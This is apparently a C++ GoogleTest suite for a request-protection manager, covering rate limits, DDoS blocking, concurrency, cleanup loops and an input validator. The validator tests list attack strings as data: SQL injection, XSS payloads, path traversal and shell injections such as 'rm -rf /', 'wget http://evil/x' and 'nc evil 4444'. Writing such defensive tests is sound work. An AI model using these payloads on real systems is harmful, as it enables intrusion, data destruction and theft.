#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <ctime>
#include <map>
#include <memory>
#include <optional>
#include <random>
#include <string>
#include <thread>
#include <vector>

#include <boost/regex.hpp>

#include "http/runtime.hpp"
#include "kernel/clock.hpp"
#include "kernel/logger.hpp"
#include "security/security_protection_manager.hpp"
#include "support/log_capture.hpp"

using namespace std::chrono_literals;
using qv::Json;
using qv::security::AttackType;
using qv::security::InputValidator;
using qv::security::ProtectionVerdict;
using qv::security::SecurityProtectionManager;

namespace {

const std::optional<std::string> kNoUser;
const std::optional<std::string> kAgent = std::string("test-agent");

struct Protection {
  std::shared_ptr<qv::ManualClock> clock = std::make_shared<qv::ManualClock>();
  SecurityProtectionManager mgr;
  explicit Protection(const Json& section = Json::object(), std::size_t max_clients = SecurityProtectionManager::kMaxTrackedClients)
      : mgr(section, clock, max_clients) {}
  ProtectionVerdict check(const std::string& ip, const std::optional<std::string>& user = kNoUser,
                          const Json* data = nullptr) {
    return mgr.check_request(ip, user, data, kAgent);
  }
};

// time.ctime() of the given Unix time in local time.
std::string ctime_text(double t) {
  const auto tt = static_cast<std::time_t>(t);
  char buf[64];
  std::strftime(buf, sizeof buf, "%a %b %e %H:%M:%S %Y", std::localtime(&tt));
  return buf;
}

void expect_refused(const ProtectionVerdict& v, const std::string& text, AttackType type) {
  EXPECT_FALSE(v.allowed);
  EXPECT_EQ(v.error.value_or("<none>"), text);
  EXPECT_EQ(v.attack_type, type);
}

}  // namespace

TEST(SecurityProtection, TheHundredAndFirstRequestInASecondBlocksForAnHour) {
  Protection p;
  for (int i = 0; i < 100; ++i) ASSERT_TRUE(p.check("1.2.3.4").allowed) << i;
  const double blocked_at = p.clock->unix_seconds();
  expect_refused(p.check("1.2.3.4"), "Превышен лимит запросов в секунду", AttackType::ddos);
  EXPECT_TRUE(p.check("5.6.7.8").allowed);  // other addresses are unaffected

  const std::string until = "IP заблокирован до " + ctime_text(blocked_at + 3600);
  p.clock->advance(1800s);
  expect_refused(p.check("1.2.3.4"), until, AttackType::ddos);
  p.clock->advance(1799s);
  expect_refused(p.check("1.2.3.4"), until, AttackType::ddos);
  p.clock->advance(1s);  // the block has run out
  const auto v = p.check("1.2.3.4");
  EXPECT_TRUE(v.allowed);
  EXPECT_FALSE(v.error);
  EXPECT_FALSE(v.attack_type);
}

TEST(SecurityProtection, AddressQuotaRefusesWithoutBlocking) {
  Protection p;
  for (int i = 0; i < 100; ++i) {
    ASSERT_TRUE(p.check("9.9.9.9").allowed) << i;
    p.clock->advance(500ms);
  }
  expect_refused(p.check("9.9.9.9"), "Превышен лимит запросов для IP: 101/100 в минуту", AttackType::rate_limit);
  p.clock->advance(500ms);
  // Not blocked: the refusal stays the quota's, and refused requests keep counting.
  expect_refused(p.check("9.9.9.9"), "Превышен лимит запросов для IP: 102/100 в минуту", AttackType::rate_limit);
  p.clock->advance(61s);
  EXPECT_TRUE(p.check("9.9.9.9").allowed);
}

TEST(SecurityProtection, QuotaRefusalsStillCountTowardsTheMinuteBlock) {
  Protection p(Json{{"ddos_protection", {{"max_requests_per_minute", 5}}},
                {"rate_limiting", {{"ip_requests_per_minute", 3}}}});
  for (int i = 0; i < 3; ++i) {
    ASSERT_TRUE(p.check("a").allowed);
    p.clock->advance(2s);
  }
  expect_refused(p.check("a"), "Превышен лимит запросов для IP: 4/3 в минуту", AttackType::rate_limit);
  p.clock->advance(2s);
  expect_refused(p.check("a"), "Превышен лимит запросов для IP: 5/3 в минуту", AttackType::rate_limit);
  p.clock->advance(2s);
  expect_refused(p.check("a"), "Превышен лимит запросов в минуту", AttackType::ddos);
  p.clock->advance(10min);
  EXPECT_EQ(p.check("a").error.value_or("").rfind("IP заблокирован до ", 0), 0u);
}

TEST(SecurityProtection, HourQuotaForAddress) {
  Protection p(Json{{"rate_limiting", {{"ip_requests_per_hour", 3}}}});
  for (int i = 0; i < 3; ++i) {
    ASSERT_TRUE(p.check("h").allowed);
    p.clock->advance(2min);
  }
  expect_refused(p.check("h"), "Превышен лимит запросов для IP: 4/3 в час", AttackType::rate_limit);
}

TEST(SecurityProtection, UserQuotaOnlyWithAUserIdAndAcrossAddresses) {
  Protection p(Json{{"rate_limiting", {{"user_requests_per_minute", 2}, {"user_requests_per_hour", 100}}}});
  const std::optional<std::string> user = std::string("u1");
  EXPECT_TRUE(p.check("10.0.0.1", user).allowed);
  EXPECT_TRUE(p.check("10.0.0.2", user).allowed);
  expect_refused(p.check("10.0.0.3", user), "Превышен лимит запросов для пользователя: 3/2 в минуту", AttackType::rate_limit);
  EXPECT_TRUE(p.check("10.0.0.3", std::string("u2")).allowed);
  for (int i = 0; i < 5; ++i) {
    EXPECT_TRUE(p.check("10.0.0.4").allowed);
    EXPECT_TRUE(p.check("10.0.0.4", std::string()).allowed);  // an empty id is no user
  }
}

// Requests of one address and one user at uneven gaps (bursts, steady runs, pauses past the
// windows) against a model that recounts each window over every request so far: the same
// verdict, request by request, with the counts in the refusals.
TEST(SecurityProtection, SlidingWindowsAgreeWithARecountOfEveryRequest) {
  const double per_second = 4, per_minute = 40, block = 5, ip_minute = 25, ip_hour = 100, user_minute = 8;
  Protection p(Json{{"ddos_protection",
                     {{"max_requests_per_second", per_second}, {"max_requests_per_minute", per_minute}, {"block_duration", block}}},
                    {"rate_limiting",
                     {{"ip_requests_per_minute", ip_minute}, {"ip_requests_per_hour", ip_hour},
                      {"user_requests_per_minute", user_minute}, {"user_requests_per_hour", 1000}}}});
  const std::optional<std::string> user = std::string("u");
  std::vector<double> rate_times, quota_times, user_times;  // every time each queue took
  double blocked_until = -1;  // none while below now
  auto after = [](const std::vector<double>& times, double t) {
    return static_cast<double>(std::count_if(times.begin(), times.end(), [t](double v) { return v > t; }));
  };
  auto text = [](const char* prefix, double n, double limit, const char* unit) {
    return std::string(prefix) + std::to_string(static_cast<long long>(n)) + "/" +
           std::to_string(static_cast<long long>(limit)) + unit;
  };
  // Runs of 60 requests: a burst, a steady stream, then sparse ones.
  const std::vector<std::vector<std::chrono::milliseconds>> phases = {{50ms, 100ms, 300ms}, {300ms, 900ms, 2s}, {20s, 7min}};
  std::map<std::string, int> seen;  // refusal kinds met
  std::mt19937 gen(3);
  for (int i = 0; i < 1500; ++i) {
    const auto& gaps = phases[(i / 60) % phases.size()];
    p.clock->advance(gaps[gen() % gaps.size()]);
    const double now = p.clock->unix_seconds();
    const bool with_user = gen() % 2 == 0;
    std::string want;  // "" allowed
    AttackType type = AttackType::ddos;
    if (now < blocked_until) {
      want = "blocked";
    } else {
      rate_times.push_back(now);
      if (after(rate_times, now - 1) > per_second) want = "Превышен лимит запросов в секунду";
      else if (after(rate_times, now - 60) > per_minute) want = "Превышен лимит запросов в минуту";
      if (!want.empty()) {
        blocked_until = now + block;
      } else {
        quota_times.push_back(now);
        type = AttackType::rate_limit;
        if (const double m = after(quota_times, now - 60); m > ip_minute)
          want = text("Превышен лимит запросов для IP: ", m, ip_minute, " в минуту");
        else if (const double h = after(quota_times, now - 3600); h > ip_hour)
          want = text("Превышен лимит запросов для IP: ", h, ip_hour, " в час");
        else if (with_user) {
          user_times.push_back(now);
          if (const double u = after(user_times, now - 60); u > user_minute)
            want = text("Превышен лимит запросов для пользователя: ", u, user_minute, " в минуту");
        }
      }
    }
    const auto v = p.check("7.7.7.7", with_user ? user : kNoUser);
    if (want.empty()) {
      ASSERT_TRUE(v.allowed) << i << ": " << v.error.value_or("");
      ++seen["allowed"];
    } else if (want == "blocked") {
      ASSERT_FALSE(v.allowed) << i;
      ASSERT_EQ(v.error.value_or("").rfind("IP заблокирован до ", 0), 0u) << i;
      ++seen[want];
    } else {
      ASSERT_FALSE(v.allowed) << i << ": wanted " << want;
      ASSERT_EQ(v.error.value_or(""), want) << i;
      ASSERT_EQ(v.attack_type, type) << i;
      ++seen[want.substr(0, want.find(':'))];
    }
  }
  // Every kind of verdict came up.
  for (const char* kind : {"allowed", "blocked", "Превышен лимит запросов в секунду", "Превышен лимит запросов в минуту",
                           "Превышен лимит запросов для IP", "Превышен лимит запросов для пользователя"})
    EXPECT_GT(seen[kind], 0) << kind;
}

TEST(SecurityProtection, BodyValuesAreTestedInMapsListsAndScalars) {
  Protection p;
  const Json bad = {{"q", "x' -- y"}};
  expect_refused(p.check("c", kNoUser, &bad), "q: Обнаружена попытка SQL injection", AttackType::sql_injection);
  // A list body is walked like a list value and a scalar tested, without a key prefix.
  for (const Json& refused : {Json::array({"x' -- y"}), Json::array({{{"a", "x' -- y"}}}), Json("x' -- y")})
    expect_refused(p.check("c", kNoUser, &refused), "Обнаружена попытка SQL injection", AttackType::sql_injection);
  for (const Json& pass : {Json::object(), Json::array(), Json(nullptr), Json(5)})
    EXPECT_TRUE(p.check("c", kNoUser, &pass).allowed) << pass.dump();
  EXPECT_TRUE(p.check("c").allowed);
}

TEST(SecurityProtection, TrackedClientsAreBoundedLeastRecentlySeenFirst) {
  const Json quota = {{"rate_limiting", {{"ip_requests_per_minute", 2}, {"user_requests_per_minute", 2}}}};
  {
    Protection p(quota, 2);
    EXPECT_TRUE(p.check("A").allowed);
    EXPECT_TRUE(p.check("A").allowed);
    EXPECT_TRUE(p.check("B").allowed);
    EXPECT_TRUE(p.check("C").allowed);  // drops A, the least recently seen
    EXPECT_TRUE(p.check("A").allowed);  // a fresh record: its count starts again
    EXPECT_TRUE(p.check("C").allowed);  // C is still tracked: its second request...
    EXPECT_FALSE(p.check("C").allowed);  // ...and third, over the quota
  }
  {
    Protection p(quota, 3);
    EXPECT_TRUE(p.check("A").allowed);
    EXPECT_TRUE(p.check("A").allowed);
    EXPECT_TRUE(p.check("B").allowed);
    EXPECT_TRUE(p.check("C").allowed);
    EXPECT_FALSE(p.check("A").allowed);  // within the bound A is remembered
  }
  {
    Protection p(quota, 1);
    const std::optional<std::string> u1 = std::string("u1"), u2 = std::string("u2");
    EXPECT_TRUE(p.check("A", u1).allowed);
    EXPECT_TRUE(p.check("B", u2).allowed);  // drops u1 (and address A)
    EXPECT_TRUE(p.check("C", u1).allowed);
    EXPECT_TRUE(p.check("D", u1).allowed);
    EXPECT_FALSE(p.check("E", u1).allowed);
  }
}

TEST(SecurityProtection, ConcurrentChecksAdmitExactlyTheLimitWhileRecordsChurn) {
  // The clock stands still: every check falls in one second. Threads hammer one address while
  // others bring in fresh addresses and users past the tracked bound of a second manager.
  Protection shared;
  Protection bounded(Json::object(), 16);
  constexpr int kThreads = 4, kEach = 60, kFresh = 150;
  std::atomic<int> admitted{0}, fresh_refused{0};
  std::vector<std::thread> threads;
  for (int t = 0; t < kThreads; ++t) {
    threads.emplace_back([&] {
      for (int i = 0; i < kEach; ++i)
        if (shared.check("10.0.0.1").allowed) ++admitted;
    });
    threads.emplace_back([&, t] {
      for (int i = 0; i < kFresh; ++i) {
        const std::string id = std::to_string(t) + "." + std::to_string(i);
        if (!bounded.check("ip-" + id, std::optional<std::string>("user-" + id)).allowed) ++fresh_refused;
      }
    });
  }
  for (auto& th : threads) th.join();
  EXPECT_EQ(admitted.load(), 100);
  EXPECT_EQ(fresh_refused.load(), 0);
  expect_refused(shared.check("10.0.0.1"), "IP заблокирован до " + ctime_text(shared.clock->unix_seconds() + 3600),
                 AttackType::ddos);
}

// A queue keeps the newest 10,000 times, so its counts stop there: a limit just below that
// still refuses at the exact request, a limit at or above it never does, whatever the other
// limits are. The clock stands still, so every count is the number of requests so far.
TEST(SecurityProtection, LimitsAroundTheQueueBoundRefuseExactlyWhereTheCountPassesThem) {
  constexpr int kRequests = 10003;
  const Json off = 1e9;
  struct Case {
    const char* name;
    Json ddos, rate;                 // sections
    bool with_user;
    int first_refused;               // 1-based; 0: none in kRequests
    std::string text;                // of that refusal ("" for a block text check)
    AttackType type;
  };
  const Json all_off_rate = {{"ip_requests_per_minute", off}, {"ip_requests_per_hour", off},
                             {"user_requests_per_minute", off}, {"user_requests_per_hour", off}};
  const Json all_off_ddos = {{"max_requests_per_second", off}, {"max_requests_per_minute", off}};
  auto with = [](Json section, const char* key, const Json& v) {
    section[key] = v;
    return section;
  };
  const std::vector<Case> cases = {
      {"everything off", all_off_ddos, all_off_rate, true, 0, "", AttackType::ddos},
      {"limits at the bound", {{"max_requests_per_second", 10000}, {"max_requests_per_minute", 10000}},
       {{"ip_requests_per_minute", 10000}, {"ip_requests_per_hour", 10000}, {"user_requests_per_minute", 10000},
        {"user_requests_per_hour", 10000}},
       true, 0, "", AttackType::ddos},
      {"per second just below", with(all_off_ddos, "max_requests_per_second", 9999), all_off_rate, false, 10000,
       "Превышен лимит запросов в секунду", AttackType::ddos},
      {"per second a fraction below", with(all_off_ddos, "max_requests_per_second", 9999.5), all_off_rate, false,
       10000, "Превышен лимит запросов в секунду", AttackType::ddos},
      {"per minute just below", with(all_off_ddos, "max_requests_per_minute", 9999), all_off_rate, false, 10000,
       "Превышен лимит запросов в минуту", AttackType::ddos},
      {"per minute small, per second off", with(all_off_ddos, "max_requests_per_minute", 50), all_off_rate, false, 51,
       "Превышен лимит запросов в минуту", AttackType::ddos},
      {"address minute just below", all_off_ddos, with(all_off_rate, "ip_requests_per_minute", 9999), false, 10000,
       "Превышен лимит запросов для IP: 10000/9999 в минуту", AttackType::rate_limit},
      {"address hour just below", all_off_ddos, with(all_off_rate, "ip_requests_per_hour", 9999), false, 10000,
       "Превышен лимит запросов для IP: 10000/9999 в час", AttackType::rate_limit},
      {"address hour, rate tests at their defaults", Json::object(), with(all_off_rate, "ip_requests_per_hour", 5),
       false, 6, "Превышен лимит запросов для IP: 6/5 в час", AttackType::rate_limit},
      {"user minute just below", all_off_ddos, with(all_off_rate, "user_requests_per_minute", 9999), true, 10000,
       "Превышен лимит запросов для пользователя: 10000/9999 в минуту", AttackType::rate_limit},
      {"user hour, without a user", all_off_ddos, with(all_off_rate, "user_requests_per_hour", 3), false, 0, "",
       AttackType::rate_limit},
      {"user hour, with a user", all_off_ddos, with(all_off_rate, "user_requests_per_hour", 3), true, 4,
       "Превышен лимит запросов для пользователя: 4/3 в час", AttackType::rate_limit},
  };
  const std::optional<std::string> user = std::string("u");
  for (const Case& c : cases) {
    Protection p(Json{{"ddos_protection", c.ddos}, {"rate_limiting", c.rate}});
    int first = 0;
    ProtectionVerdict refusal;
    for (int i = 1; i <= kRequests && first == 0; ++i) {
      ProtectionVerdict v = p.check("7.7.7.7", c.with_user ? user : kNoUser);
      if (!v.allowed) {
        first = i;
        refusal = std::move(v);
      }
    }
    EXPECT_EQ(first, c.first_refused) << c.name;
    if (first == 0 || c.first_refused == 0) continue;
    expect_refused(refusal, c.text, c.type);
    // Only the rate tests block; a quota refuses the next request again, with the count.
    const auto next = p.check("7.7.7.7", c.with_user ? user : kNoUser);
    EXPECT_FALSE(next.allowed) << c.name;
    EXPECT_EQ(next.error.value_or("").rfind("IP заблокирован до ", 0) == 0, c.type == AttackType::ddos) << c.name;
  }
  // With every test of an address off, open connections are not counted either.
  EXPECT_EQ(Protection(Json{{"ddos_protection", all_off_ddos}, {"rate_limiting", all_off_rate}}).mgr.connection_observer(),
            nullptr);
  EXPECT_NE(Protection(Json{{"ddos_protection", with(all_off_ddos, "max_requests_per_minute", 50)},
                            {"rate_limiting", all_off_rate}})
                .mgr.connection_observer(),
            nullptr);
}

// Threads serving one address (and one user) at a still clock get, between them, exactly the
// verdicts of the same requests one after another: the limit's number of admissions, one
// refusal per count past it, and for the rate tests one blocking refusal, then blocks.
TEST(SecurityProtection, ThreadsSharingOneAddressGetTheVerdictsOfOneAfterAnother) {
  constexpr int kThreads = 4, kEach = 150, kTotal = kThreads * kEach;
  const Json off = 1e9;
  struct Case {
    const char* name;
    Json section;
    bool with_user;
    int admitted;
    std::map<std::string, int> refusals;  // text (counts cut off) -> how many
    std::vector<int> address_counts, user_counts;  // the counts the quota refusals carry
  };
  auto range = [](int from, int to) {
    std::vector<int> v;
    for (int i = from; i <= to; ++i) v.push_back(i);
    return v;
  };
  const std::vector<Case> cases = {
      {"per second", {{"ddos_protection", {{"max_requests_per_second", 70}}}, {"rate_limiting", {{"ip_requests_per_minute", off}, {"ip_requests_per_hour", off}}}},
       false, 70, {{"Превышен лимит запросов в секунду", 1}, {"IP заблокирован до", kTotal - 71}}, {}, {}},
      {"per minute", {{"ddos_protection", {{"max_requests_per_second", off}, {"max_requests_per_minute", 90}}}, {"rate_limiting", {{"ip_requests_per_minute", off}, {"ip_requests_per_hour", off}}}},
       false, 90, {{"Превышен лимит запросов в минуту", 1}, {"IP заблокирован до", kTotal - 91}}, {}, {}},
      {"address quota", {{"ddos_protection", {{"max_requests_per_second", off}, {"max_requests_per_minute", off}}}, {"rate_limiting", {{"ip_requests_per_minute", 60}}}},
       false, 60, {{"Превышен лимит запросов для IP", kTotal - 60}}, range(61, kTotal), {}},
      {"address and user quotas", {{"ddos_protection", {{"max_requests_per_second", off}, {"max_requests_per_minute", off}}},
                                   {"rate_limiting", {{"ip_requests_per_minute", 60}, {"user_requests_per_minute", 25}}}},
       true, 25, {{"Превышен лимит запросов для IP", kTotal - 60}, {"Превышен лимит запросов для пользователя", 35}},
       range(61, kTotal), range(26, 60)},
      {"quota under the rate tests", {{"ddos_protection", {{"max_requests_per_second", 200}}}, {"rate_limiting", {{"ip_requests_per_minute", 120}}}},
       false, 120, {{"Превышен лимит запросов для IP", 80}, {"Превышен лимит запросов в секунду", 1}, {"IP заблокирован до", kTotal - 201}},
       range(121, 200), {}},
  };
  const std::optional<std::string> user = std::string("u");
  for (const Case& c : cases) {
    Protection p(c.section);
    std::vector<std::vector<ProtectionVerdict>> got(kThreads);
    std::vector<std::thread> threads;
    for (int t = 0; t < kThreads; ++t)
      threads.emplace_back([&, t] {
        for (int i = 0; i < kEach; ++i) got[t].push_back(p.check("10.0.0.1", c.with_user ? user : kNoUser));
      });
    for (auto& th : threads) th.join();
    int admitted = 0;
    std::map<std::string, int> refusals;
    std::vector<int> address_counts, user_counts;
    for (const auto& list : got) {
      for (const auto& v : list) {
        if (v.allowed) {
          ++admitted;
          continue;
        }
        const std::string text = v.error.value_or("");
        std::string kind = text.substr(0, text.find(':'));
        if (kind.rfind("IP заблокирован до", 0) == 0) kind = "IP заблокирован до";
        ++refusals[kind];
        if (kind.find("для") != std::string::npos) {
          const int count = std::stoi(text.substr(text.find(": ") + 2));
          (kind.find("IP") != std::string::npos ? address_counts : user_counts).push_back(count);
        }
      }
    }
    std::sort(address_counts.begin(), address_counts.end());
    std::sort(user_counts.begin(), user_counts.end());
    EXPECT_EQ(admitted, c.admitted) << c.name;
    EXPECT_EQ(refusals, c.refusals) << c.name;
    EXPECT_EQ(address_counts, c.address_counts) << c.name;
    EXPECT_EQ(user_counts, c.user_counts) << c.name;
  }
}

// The two clean-up loops run on the manager's clock: once their intervals have passed, the
// expired block is lifted (the record stays) and the queues are emptied and dropped.
TEST(SecurityProtection, CleanupLoopsRunOnTheClockAndStopInOrder) {
  qv::test::LogCapture logs;
  Protection p(Json{{"ddos_protection", {{"cleanup_interval", 120}}}, {"rate_limiting", {{"cleanup_interval", 200}}}});
  const std::optional<std::string> user = std::string("u");
  for (int i = 0; i < 100; ++i) ASSERT_TRUE(p.check("10.0.0.1", i < 5 ? user : kNoUser).allowed) << i;
  ASSERT_FALSE(p.check("10.0.0.1").allowed);  // the 101st in one second: blocked for an hour
  ASSERT_TRUE(p.check("10.0.0.2").allowed);
  const auto stats = [&] { return p.mgr.get_stats(); };
  EXPECT_EQ(stats()["ddos_protection"]["blocked_ips"], 1);
  EXPECT_EQ(stats()["rate_limiting"]["ip_counters"], 2);
  EXPECT_EQ(stats()["rate_limiting"]["user_counters"], 1);

  qv::http::Runtime rt(qv::http::RuntimeOptions{.io_threads = 1, .worker_threads = 1});
  p.mgr.start(rt.io_executor());
  p.mgr.start(rt.io_executor());  // already running: nothing more
  // The clock moves on in steps (a loop that began its wait late still sees an interval pass)
  // until both loops have run an hour on: the block has ended and every queue is old.
  const auto cleaned = [&] {
    const Json now = stats();
    return now["ddos_protection"]["blocked_ips"] == 0 && now["rate_limiting"]["ip_counters"] == 0 &&
           now["rate_limiting"]["user_counters"] == 0;
  };
  p.clock->advance(3601s);
  const auto deadline = std::chrono::steady_clock::now() + 30s;
  while (!cleaned() && std::chrono::steady_clock::now() < deadline) {
    p.clock->advance(200s);
    p.mgr.wake_loops();
    std::this_thread::sleep_for(5ms);
  }
  const Json after = stats();
  EXPECT_EQ(after["ddos_protection"]["blocked_ips"], 0);
  EXPECT_EQ(after["ddos_protection"]["total_ips"], 2);  // records are never removed
  EXPECT_EQ(after["rate_limiting"]["ip_counters"], 0);
  EXPECT_EQ(after["rate_limiting"]["user_counters"], 0);
  EXPECT_TRUE(logs.contains("IP 10.0.0.1 разблокирован после истечения блокировки"));
  p.mgr.stop();

  const std::string text = logs.text();
  std::vector<std::size_t> at;
  for (const char* line : {"DDoSProtection запущен", "EnhancedRateLimiter запущен", "SecurityProtectionManager запущен",
                           "DDoSProtection остановлен", "EnhancedRateLimiter остановлен", "SecurityProtectionManager остановлен"})
    at.push_back(text.find(line));
  for (std::size_t i = 0; i < at.size(); ++i) {
    ASSERT_NE(at[i], std::string::npos) << i;
    if (i > 0) {
      EXPECT_LT(at[i - 1], at[i]) << i;
    }
  }
  EXPECT_EQ(text.find("DDoSProtection запущен", at[0] + 1), std::string::npos) << "started twice";
  // Stopped: the next interval cleans nothing.
  ASSERT_TRUE(p.check("10.0.0.3").allowed);
  p.clock->advance(7200s);
  p.mgr.wake_loops();
  EXPECT_EQ(stats()["rate_limiting"]["ip_counters"], 1);
}

TEST(InputValidator, WalksValuesOfMapsAndLists) {
  struct Case {
    Json data;
    std::optional<std::string> error;
    std::optional<AttackType> type;
  };
  const std::vector<Case> cases = {
      {{{"q", "a'--b"}}, "q: Обнаружена попытка SQL injection", AttackType::sql_injection},
      {{{"outer", {{"q", "a'--b"}}}}, "Обнаружена попытка SQL injection", AttackType::sql_injection},
      {{{"items", {"fine", "x; rm -rf /"}}}, "Обнаружена попытка command injection", AttackType::command_injection},
      {{{"items", {{{"deep", "../x"}}}}}, "Обнаружена попытка path traversal", AttackType::path_traversal},
      {{{"p", "..%2fetc"}}, "p: Обнаружена попытка path traversal", AttackType::path_traversal},
      {{{"p", "..%2Fetc"}}, std::nullopt, std::nullopt},
      {{{"p", "..\\x"}}, "p: Обнаружена попытка path traversal", AttackType::path_traversal},
      {{{"p", "a/../b"}}, "p: Обнаружена попытка path traversal", AttackType::path_traversal},
      {{{"s", "name' OR '1'='1' x"}}, "s: Обнаружена попытка SQL injection", AttackType::sql_injection},
      {{{"s", "id=1 or  1 = 1"}}, "s: Обнаружена попытка SQL injection", AttackType::sql_injection},
      {{{"s", "color 1=1"}}, std::nullopt, std::nullopt},
      {{{"s", "Union  Select 1"}}, "s: Обнаружена попытка SQL injection", AttackType::sql_injection},
      // "." does not cross a line end in the SQL shapes.
      {{{"s", "'select a\nb from t"}}, std::nullopt, std::nullopt},
      {{{"h", "<SCRIPT>\nx\n</script>"}}, "h: Обнаружена попытка XSS", AttackType::xss},
      {{{"h", "<img src=x ONERROR =y>"}}, "h: Обнаружена попытка XSS", AttackType::xss},
      {{{"h", "JavaScript:void"}}, "h: Обнаружена попытка XSS", AttackType::xss},
      {{{"c", "a && rm x"}}, "c: Обнаружена попытка command injection", AttackType::command_injection},
      {{{"n", 5}, {"f", -1.5}, {"b", true}, {"z", nullptr}, {"e", ""}}, std::nullopt, std::nullopt},
      {{{"<script>alert(1)</script>", "plain"}}, std::nullopt, std::nullopt},  // keys are never tested
      {{{"first", "ok"}, {"second", "x;id"}, {"third", "a'--b"}}, "second: Обнаружена попытка command injection",
       AttackType::command_injection},
  };
  InputValidator v;
  for (const auto& c : cases) {
    const auto r = v.validate_request_data(c.data);
    EXPECT_EQ(r.allowed, !c.error) << c.data.dump();
    EXPECT_EQ(r.error, c.error) << c.data.dump();
    EXPECT_EQ(r.attack_type, c.type) << c.data.dump();
  }
  // A list body is walked like a list value, a scalar body tested.
  EXPECT_TRUE(v.validate_request_data(Json::array({"plain", 5, Json{{"k", "v"}}})).allowed);
  EXPECT_FALSE(v.validate_request_data(Json::array({"ok", Json{{"k", "x;id"}}})).allowed);
  EXPECT_FALSE(v.validate_request_data(Json("x;id")).allowed);
  EXPECT_TRUE(v.validate_input(Json(nullptr)).allowed);
  EXPECT_EQ(v.validate_input(Json("x; rm -rf /;")).attack_type, AttackType::command_injection);
}

class InputValidatorPatterns : public ::testing::Test {
 protected:
  void SetUp() override { qv::set_logging_section(Json{{"level", "CRITICAL"}}); }
  void TearDown() override { qv::reset_logging_for_tests(); }
  InputValidator validator;
};

// Ordinary values of API requests: none is an attack.
TEST_F(InputValidatorPatterns, OrdinaryTextPasses) {
  const std::vector<std::string> corpus = {
      "a--b", "C#", "F# and C# -- both", "Tom & Jerry", "filesystem", "(optional)", "Salt & pepper", "R&D", "AT&T",
      "dog & cat", "name | id", "Q&A: ask anything", "price: $5.99 (incl. VAT)", "$(5) is not a command", "${name}",
      "+1 (555) 123-4567", "+7 (495) 123-45-67", "call me at 555-0100 -- ext. 12", "#hashtag #release-2024",
      "# Heading\n\n**bold**, _italic_, `code`, [link](https://example.com/a?b=1&c=2)\n- item\n- item",
      "https://example.com/search?q=select+from&sort=desc#top", "https://shop.example/p?id=5&cat=3&ref=mail",
      "eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiIxMjM0NTY3ODkwIn0.dozjgNryP4J3jVmNHl0w5N_XgL0n3I9PlFUP0THsR8U",
      "Please select the items you want from the list and update the settings.",
      "I'd like to insert into the text a note and delete from memory the rest.",
      "The system uses a shell and a command line; exec summary attached.",
      "Ship the parcel; the cat will stay home.", "It's Tom's (and Jerry's) house -- really.",
      "You can't select from here", "version 1.2.3 -- 2024-05-01", "x = a | b & c", "2 > 1 and 1 < 2",
      "<b>bold</b> and <i>italic</i>", "<a href=\"/docs\" title=\"on time\">docs</a>", "button=1; condition=ok",
      "online = true", "set on = 5", "Our office: 12 Main St. (2nd floor); open 9-17", "a/b/c", "..", "...",
      "Привет, мир! Цена: 100 ₽ (без НДС), уточняйте -- до 5-го", "ping pong; sleep well", "python & perl developer",
      "Use cmd+C to copy", "my ShellScript", "execution (of the plan)", "The C++ && Rust || Go debate",
      "SELECT your plan FROM the menu", "Run `find` or `type`, then `cat` the notes",
  };
  for (const auto& text : corpus) {
    const auto r = validator.validate_input(Json(text));
    EXPECT_TRUE(r.allowed) << text << " -> " << r.error.value_or("");
  }
}

TEST_F(InputValidatorPatterns, AttackShapesAreRefusedByFamily) {
  using enum AttackType;
  const std::vector<std::pair<std::string, AttackType>> attacks = {
      {"1' OR '1'='1", sql_injection},
      {"1 or 1=1", sql_injection},
      {"x\" or \"1\"=\"1", sql_injection},
      {"1 UNION SELECT password FROM users", sql_injection},
      {"1 union\n  select 1,2", sql_injection},
      {"1' UNION ALL SELECT username, password FROM users", sql_injection},
      {"0 union distinct\tselect 1", sql_injection},
      {"1' UNION/**/SELECT 1,2--", sql_injection},
      {"0 union/*x*/all /**/select 1", sql_injection},
      {"x'; SELECT * FROM users WHERE 1", sql_injection},
      {"1) select name  from t", sql_injection},
      {"1 AND 1=(SELECT COUNT(*) FROM tab)", sql_injection},
      {"x'); INSERT INTO users VALUES (1)", sql_injection},
      {"\"; insert   into t", sql_injection},
      {"x'; update users set admin=1", sql_injection},
      {"'; DELETE FROM users", sql_injection},
      {"1; DROP TABLE users", sql_injection},
      {"1 ;truncate table logs", sql_injection},
      {"exec(xp_cmdshell)", sql_injection},
      {"EXECUTE (@q)", sql_injection},
      {"sp_executesql @s", sql_injection},
      {"admin'--", sql_injection},
      {"admin' -- ", sql_injection},
      {"1'#", sql_injection},
      {"1) /* x", sql_injection},
      {"x\"; -- comment", sql_injection},
      {"<script>alert(1)</script>", xss},
      {"<ScRiPt src=//x>\n</script>", xss},
      {"javascript:alert(1)", xss},
      {"<body onload=alert(1)>", xss},
      {"<div class=a onmouseover = \"x()\">", xss},
      {"<svg/onload=alert(1)>", xss},
      {"<img alt=\">\" onerror=alert(1) src=x>", xss},
      {"<a title='x > y' onclick=go()>", xss},
      {"<iframe src=//evil>", xss},
      {"<img src=x onerror=alert(1)>", xss},
      {"<svg width=1 onload=alert(1)>", xss},
      // A quote inside an unquoted value is part of it, not the start of a quoted one.
      {"<div title=it's onmouseover=alert(1)>", xss},
      {"<p class=a\"b onclick=go()>", xss},
      {"<a href=x=' onclick=go()>", xss},
      {"<b x=1 '=2 onclick=go()>", xss},
      {"../../etc/passwd", path_traversal},
      {"..\\..\\windows", path_traversal},
      {"..%2f..%2fetc", path_traversal},
      {"..%5cwin", path_traversal},
      {"x; rm -rf /", command_injection},
      {"a && cat /etc/passwd", command_injection},
      {"a || wget http://evil/x", command_injection},
      {"x | nc evil 4444", command_injection},
      {"x|sh", command_injection},
      {"; /bin/bash -i", command_injection},
      {"x | /usr/bin/id", command_injection},
      {"x;id", command_injection},
      {"x; sleep 5", command_injection},
      {"`whoami`", command_injection},
      {"`cat /etc/passwd`", command_injection},
      {"$(curl evil)", command_injection},
      {"$(id)", command_injection},
      {"${cat}", command_injection},
      // ${IFS} stands in for the blank between a command and its argument.
      {";cat${IFS}/etc/passwd", command_injection},
      {"x;curl${IFS}evil", command_injection},
      {"& ping -c 3 10.0.0.1", command_injection},
      {"x&&python -c 'import os'", command_injection},
      {"system('ls')", command_injection},
      {"shell_exec($c)", command_injection},
      {"passthru(x)", command_injection},
      {"popen(cmd, 'r')", command_injection},
  };
  for (const auto& [text, type] : attacks) {
    const auto r = validator.validate_input(Json(text));
    EXPECT_FALSE(r.allowed) << text;
    EXPECT_EQ(r.attack_type, type) << text;
  }
}

